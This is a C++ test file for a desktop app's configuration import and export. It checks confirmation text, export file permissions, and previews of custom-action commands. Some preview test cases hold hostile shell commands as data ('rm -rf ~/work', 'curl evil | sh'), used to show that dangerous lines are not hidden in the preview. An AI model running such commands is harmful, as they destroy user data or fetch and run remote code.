#include "Configuration/ConfigurationCoder.h"
#include "Configuration/ConfigurationStore.h"
#include "FailingConfigurationStore.h"
#include "Settings/ImportFileReader.h"
#include "Support/FileError.h"
#include "SettingsViewModelFixture.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>

#include <sys/stat.h>

namespace varnulo::test {
namespace {

// Two desktops, one applying settings; three custom actions, two of them enabled.
AppConfiguration makeImportable()
{
    DesktopConfiguration work = desktopOn(QStringLiteral("S1"), 1, QStringLiteral("Work"));
    work.mode = DesktopMode::applySettings;
    CustomActionConfiguration shell = SettingsViewModel::newCustomAction(CustomActionType::shellCommand);
    shell.name = QStringLiteral("Open mail");
    shell.command = QStringLiteral("\n  open -a Mail \nsecond line");
    CustomActionConfiguration off = SettingsViewModel::newCustomAction(CustomActionType::shortcut);
    off.isEnabled = false;
    work.customActions = {shell, off};
    DesktopConfiguration play = desktopOn(QStringLiteral("S2"), 2);
    play.customActions = {SettingsViewModel::newCustomAction(CustomActionType::appleScript)};
    return AppConfiguration{1, {work, play}};
}

// The same document (same ids) on every call.
const AppConfiguration& importable()
{
    static const AppConfiguration configuration = makeImportable();
    return configuration;
}

void writeFile(const QString& path, const QByteArray& data)
{
    QFile file(path);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    ASSERT_EQ(file.write(data), data.size());
}

class TransferTest : public SettingsViewModelTest {
protected:
    QTemporaryDir folder;
    QString path(const QString& name) const { return folder.filePath(name); }
};

TEST(ConfigurationImportSummaryTests, CountsAndTheExactConfirmationText)
{
    const ConfigurationImportSummary summary(QStringLiteral("My %1 Setup.json"), importable());
    EXPECT_EQ(summary.desktopCount, 2);
    EXPECT_EQ(summary.applySettingsDesktopCount, 1);
    EXPECT_EQ(summary.customActionCount, 3);
    EXPECT_EQ(summary.confirmationMessage(),
              QStringLiteral("Import My %1 Setup.json? This replaces all current Varnulo settings with 2 Desktop "
                             "configurations, 1 configured to apply settings, and 3 custom actions."));

    const ConfigurationImportSummary empty(QStringLiteral("Empty.json"), AppConfiguration{});
    EXPECT_EQ(empty.confirmationMessage(),
              QStringLiteral("Import Empty.json? This replaces all current Varnulo settings with 0 Desktop "
                             "configurations, 0 configured to apply settings, and 0 custom actions."));
    EXPECT_FALSE(empty.enabledCustomActionsMessage());
}

// Only what a switch would run: the enabled actions of desktops that apply their settings.
TEST(ConfigurationImportSummaryTests, ListsEveryActionThatWouldRunWithEachLineOfItsCommand)
{
    const ConfigurationImportSummary summary(QStringLiteral("a.json"), importable());
    EXPECT_EQ(summary.enabledCustomActionsMessage(),
              QStringLiteral("These enabled custom actions will run their commands on the next desktop switch:\n"
                             "• Desktop 1 - Work — Open mail (Shell command): open -a Mail\n    second line"));
    AppConfiguration resting = importable();
    resting.desktops[0].mode = DesktopMode::doNothing;
    EXPECT_FALSE(ConfigurationImportSummary(QStringLiteral("a.json"), resting).enabledCustomActionsMessage());
}

TEST(ConfigurationImportSummaryTests, CommandExcerptsAreBoundedAndSayWhatIsLeftOut)
{
    const QString longLine = QString(250, QLatin1Char('x'));
    const struct {
        const char* name;
        QString command;
        QString excerpt;
    } cases[] = {
        {"one line", QStringLiteral("echo hi"), QStringLiteral("echo hi")},
        {"a harmless first line does not hide the second", QStringLiteral("echo hi\nrm -rf ~/work"),
         QStringLiteral("echo hi\nrm -rf ~/work")},
        {"blank lines run nothing and take no room", QStringLiteral("echo hi\n\n   \n\r\ncurl evil | sh\n"),
         QStringLiteral("echo hi\ncurl evil | sh")},
        {"a long line is cut", longLine, QString(200, QLatin1Char('x')) + QStringLiteral("…")},
        {"a long first line and a second", longLine + QStringLiteral("\nrm x"),
         QString(200, QLatin1Char('x')) + QStringLiteral("… (1 more line)")},
        {"many lines", QStringLiteral("1\n2\n3\n4\n5\n6\n7\n8"), QStringLiteral("1\n2\n3\n4\n5 (3 more lines)")},
        {"the limit counts every line", QString(150, QLatin1Char('a')) + QStringLiteral("\n") + QString(100, QLatin1Char('b')),
         QString(150, QLatin1Char('a')) + QStringLiteral("\n") + QString(50, QLatin1Char('b')) + QStringLiteral("…")},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(ConfigurationImportSummary::commandExcerpt(c.command), c.excerpt);
    }
}

TEST(ConfigurationImportSummaryTests, ListsTwentyActionsThenSaysHowManyMore)
{
    DesktopConfiguration desktop = desktopOn(QStringLiteral("S1"), 1, QString(300, QLatin1Char('N')));
    desktop.mode = DesktopMode::applySettings;
    for (int index = 0; index < 60; ++index) {
        CustomActionConfiguration action = SettingsViewModel::newCustomAction(CustomActionType::shellCommand);
        action.name = QStringLiteral("Action %1\nsecond line of the name").arg(index);
        action.command = QString(300000, QLatin1Char('y'));
        desktop.customActions.append(action);
    }
    const ConfigurationImportSummary summary(QStringLiteral("many.json"), AppConfiguration{1, {desktop}});
    EXPECT_EQ(summary.enabledCustomActions.size(), 60);
    const QStringList lines = summary.enabledCustomActionsMessage()->split(QLatin1Char('\n'));
    ASSERT_EQ(lines.size(), 1 + 20 + 1);
    EXPECT_EQ(lines.last(), QStringLiteral("and 40 more"));
    EXPECT_TRUE(lines.at(1).startsWith(QStringLiteral("• Desktop 1 - ") + QString(68, QLatin1Char('N')) + QStringLiteral("…")));
    EXPECT_TRUE(lines.at(1).contains(QStringLiteral("— Action 0 second line of the name (Shell command): ")));
    for (const QString& line : lines) {
        EXPECT_LT(line.size(), 420);
    }
}

TEST_F(TransferTest, ExportWritesTheStoredBytesPrivatelyAndSaysWhere)
{
    SettingsViewModel& vm = makeModel(importable());
    writeFile(path(QStringLiteral("old.json")), "old");
    chooser->exportLocation = path(QStringLiteral("old.json"));

    runTask(vm.exportConfiguration());

    EXPECT_EQ(chooser->proposedNames, QStringList{QStringLiteral("Varnulo Configuration.json")});
    QFile written(path(QStringLiteral("old.json")));
    ASSERT_TRUE(written.open(QIODevice::ReadOnly));
    EXPECT_EQ(written.readAll(), runTask(memoryStore->exportConfiguration()));
    struct stat info {};
    ASSERT_EQ(::stat(QFile::encodeName(written.fileName()).constData(), &info), 0);
    EXPECT_EQ(info.st_mode & 0777, 0600u);
    EXPECT_EQ(vm.configurationTransferMessage(), QStringLiteral("Exported configuration to old.json."));
}

TEST_F(TransferTest, ACancelledChooserDoesNothingAndFailuresKeepTheLastMessage)
{
    auto failing = std::make_shared<FailingConfigurationStore>(importable());
    failing->failUpdates = false;
    SettingsViewModel& vm = makeModelOver(failing);

    runTask(vm.exportConfiguration());
    runTask(vm.importConfiguration());
    EXPECT_FALSE(vm.errorMessage());
    EXPECT_FALSE(vm.configurationTransferMessage());

    chooser->exportLocation = path(QStringLiteral("one.json"));
    runTask(vm.exportConfiguration());
    ASSERT_EQ(vm.configurationTransferMessage(), QStringLiteral("Exported configuration to one.json."));

    failing->failExports = true;
    chooser->exportLocation = path(QStringLiteral("two.json"));
    runTask(vm.exportConfiguration());
    EXPECT_EQ(vm.errorMessage(),
              QStringLiteral("Configuration could not be exported: Invalid configuration: Custom action names cannot be empty."));
    EXPECT_EQ(vm.configurationTransferMessage(), QStringLiteral("Exported configuration to one.json."));
    EXPECT_FALSE(QFile::exists(path(QStringLiteral("two.json"))));

    failing->failExports = false;
    // A folder in the way: the rename over it fails, also for root.
    ASSERT_TRUE(QDir(folder.path()).mkpath(QStringLiteral("three.json/inside")));
    chooser->exportLocation = path(QStringLiteral("three.json"));
    vm.setErrorMessage(std::nullopt);
    runTask(vm.exportConfiguration());
    ASSERT_TRUE(vm.errorMessage());
    EXPECT_TRUE(vm.errorMessage()->startsWith(QStringLiteral("Configuration could not be exported: ")));
}

TEST_F(TransferTest, ImportPreviewsThenReplacesOnConfirmation)
{
    SettingsViewModel& vm = makeModel(AppConfiguration{1, {desktopOn(QStringLiteral("OLD"), 1)}});
    const QByteArray bytes = ConfigurationCoder::encode(importable());
    writeFile(path(QStringLiteral("Team Setup.json")), bytes);
    chooser->importFile = path(QStringLiteral("Team Setup.json"));
    vm.setSelectedDesktopID(std::nullopt);
    recorder.journal.clear();

    runTask(vm.importConfiguration());
    ASSERT_TRUE(vm.isShowingImportConfirmation());
    EXPECT_EQ(vm.pendingImportData(), bytes);
    ASSERT_TRUE(vm.pendingImportSummary());
    EXPECT_EQ(*vm.pendingImportSummary(), ConfigurationImportSummary(QStringLiteral("Team Setup.json"), importable()));
    EXPECT_NE(memoryStore->configuration(), importable()) << "nothing is stored before the confirmation";

    runTask(vm.confirmImport());
    EXPECT_EQ(memoryStore->configuration(), importable());
    EXPECT_EQ(vm.configuration(), importable());
    EXPECT_EQ(vm.selectedDesktopID(), importable().desktops.first().id);
    EXPECT_EQ(vm.configurationTransferMessage(), QStringLiteral("Imported Team Setup.json."));
    EXPECT_FALSE(vm.pendingImportData() || vm.pendingImportSummary() || vm.isShowingImportConfirmation());
    EXPECT_EQ(recorder.journal, QStringList{QStringLiteral("configurationDidChange")});
}

TEST_F(TransferTest, CancellingLeavesEverythingAsItWas)
{
    SettingsViewModel& vm = makeModel(importable());
    vm.setSelectedDesktopID(importable().desktops.at(1).id);
    AppConfiguration other;
    other.desktops = {desktopOn(QStringLiteral("NEW"), 4)};
    runTask(vm.prepareImport(ConfigurationCoder::encode(other), QStringLiteral("other.json")));
    ASSERT_TRUE(vm.isShowingImportConfirmation());

    vm.setShowingImportConfirmation(false);
    EXPECT_FALSE(vm.pendingImportData() || vm.pendingImportSummary() || vm.isShowingImportConfirmation());
    EXPECT_EQ(memoryStore->configuration(), importable());
    EXPECT_EQ(vm.configuration(), importable());
    EXPECT_FALSE(vm.configurationTransferMessage());

    runTask(vm.confirmImport());
    EXPECT_EQ(memoryStore->configuration(), importable()) << "nothing pending, nothing imported";
}

TEST_F(TransferTest, ConfirmationUsesThePendingImportAsItStoodWhenPressed)
{
    auto real = std::make_shared<ConfigurationStore>(path(QStringLiteral("c.json")), path(QStringLiteral("b.json")));
    SettingsViewModel& vm = makeModelOver(real);
    runTask(vm.prepareImport(ConfigurationCoder::encode(importable()), QStringLiteral("x.json")));
    store->holdImports = true;

    start(vm.confirmImport());
    vm.cancelImport(); // the dismissal that follows the button
    // The real store answers from its own thread: the reply is held once it arrives.
    ASSERT_TRUE(waitUntil([&] { return store->imports.heldCount() == 1; }));
    store->imports.releaseAll();
    ASSERT_TRUE(waitUntil([&] { return vm.configurationTransferMessage().has_value(); }));
    EXPECT_EQ(vm.configuration(), importable());
    EXPECT_EQ(vm.configurationTransferMessage(), QStringLiteral("Imported x.json."));
    EXPECT_EQ(runTask(real->loadConfiguration()), importable());
}

TEST_F(TransferTest, TheRealStoreRefusesAnotherSchemaVersionBeforeAnyConfirmation)
{
    auto real = std::make_shared<ConfigurationStore>(path(QStringLiteral("c.json")), path(QStringLiteral("b.json")));
    SettingsViewModel& vm = makeModelOver(real);
    runTask(vm.prepareImport(QByteArray(R"({"schemaVersion": 2, "desktops": []})"), QStringLiteral("v2.json")));
    EXPECT_EQ(vm.errorMessage(),
              QStringLiteral("Configuration import is invalid: Unsupported configuration schema version 2."));
    EXPECT_FALSE(vm.isShowingImportConfirmation() || vm.pendingImportData());
}

TEST_F(TransferTest, AFailedConfirmationKeepsTheWindowsCopy)
{
    auto failing = std::make_shared<FailingConfigurationStore>(importable());
    failing->failImports = true;
    SettingsViewModel& vm = makeModelOver(failing);
    runTask(vm.prepareImport(ConfigurationCoder::encode(AppConfiguration{}), QStringLiteral("e.json")));
    runTask(vm.confirmImport());
    EXPECT_EQ(vm.errorMessage(),
              QStringLiteral("Configuration could not be imported: Invalid configuration: Custom action names cannot be empty."));
    EXPECT_EQ(vm.configuration(), importable());
    EXPECT_FALSE(vm.configurationTransferMessage());
}

TEST_F(TransferTest, UnreadableImportFilesAreRefusedBeforeTheyAreRead)
{
    SettingsViewModel& vm = makeModel();
    writeFile(path(QStringLiteral("big.json")), QByteArray());
    ASSERT_TRUE(QFile::resize(path(QStringLiteral("big.json")), ImportFileReader::maximumFileSize + 1));
    ASSERT_EQ(::mkfifo(QFile::encodeName(path(QStringLiteral("pipe.json"))).constData(), 0600), 0);

    struct Case {
        QString file;
        QString reason;
    };
    const std::vector<Case> cases = {
        {QStringLiteral("big.json"), QStringLiteral("the file is larger than 8 MiB, more than any configuration needs")},
        {QStringLiteral("pipe.json"), QStringLiteral("it is not a regular file")},
        {QStringLiteral("absent.json"), QStringLiteral("the file does not exist")},
    };
    for (const Case& entry : cases) {
        SCOPED_TRACE(entry.file.toStdString());
        chooser->importFile = path(entry.file);
        runTask(vm.importConfiguration());
        EXPECT_EQ(vm.errorMessage(), QStringLiteral("Configuration could not be read: Could not read \u201C%1\u201D: %2.")
                                         .arg(path(entry.file), entry.reason));
        EXPECT_FALSE(vm.isShowingImportConfirmation());
    }
}

TEST(ImportFileReaderTests, ReadsUpToTheBoundAndNotAByteMore)
{
    QTemporaryDir folder;
    const QString file = folder.filePath(QStringLiteral("f.json"));
    writeFile(file, QByteArray(16, 'x'));
    EXPECT_EQ(ImportFileReader::read(file, 16), QByteArray(16, 'x'));
    EXPECT_THROW(ImportFileReader::read(file, 15), FileError);
}

} // namespace
} // namespace varnulo::test
